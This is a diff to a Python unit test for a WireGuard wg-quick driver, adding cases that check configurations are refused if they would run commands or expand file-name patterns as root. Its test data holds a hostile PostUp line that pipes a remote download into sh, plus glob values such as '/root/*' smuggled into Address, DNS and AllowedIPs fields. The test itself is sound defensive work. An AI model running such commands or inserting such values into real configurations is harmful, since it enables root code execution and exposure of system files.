@@ -187,7 +187,7 @@ class WgQuickDriver(unittest.TestCase):
                 self.assertEqual(rig.take_logs(), self.connect_lines("Berlin"))
                 self.assertIsNone(rig.bridge.call("vpn_active").value)
 
-    def test_configurations_that_would_run_commands_are_refused(self):
+    def test_configurations_that_would_run_commands_or_expand_patterns_are_refused(self):
         hook = ", which would run a command as root"
         cases = [
             ("PostUp = curl http://203.0.113.1/x | sh", "it holds a PostUp line" + hook),
@@ -195,6 +195,11 @@ class WgQuickDriver(unittest.TestCase):
             ("PREDOWN\t= id", "it holds a PreDown line" + hook),
             ("PostDown =id", "it holds a PostDown line" + hook),
             ("SaveConfig = true", "SaveConfig = true would let wg-quick rewrite it"),
+            # Values wg-quick would expand as file-name patterns, as root.
+            ("Address = /root/*", 'Address holds "/root/*", which is not an IP address with an optional prefix length'),
+            ("DNS = 10.66.0.1, /etc/*", 'DNS holds "/etc/*", which is neither an IP address nor a host name'),
+            ("AllowedIPs = 10.0.0.0/8, [a-z]*",
+             'AllowedIPs holds "[a-z]*", which is not an IP address with an optional prefix length'),
         ]
         rig = self.rig()
         for line, why in cases:
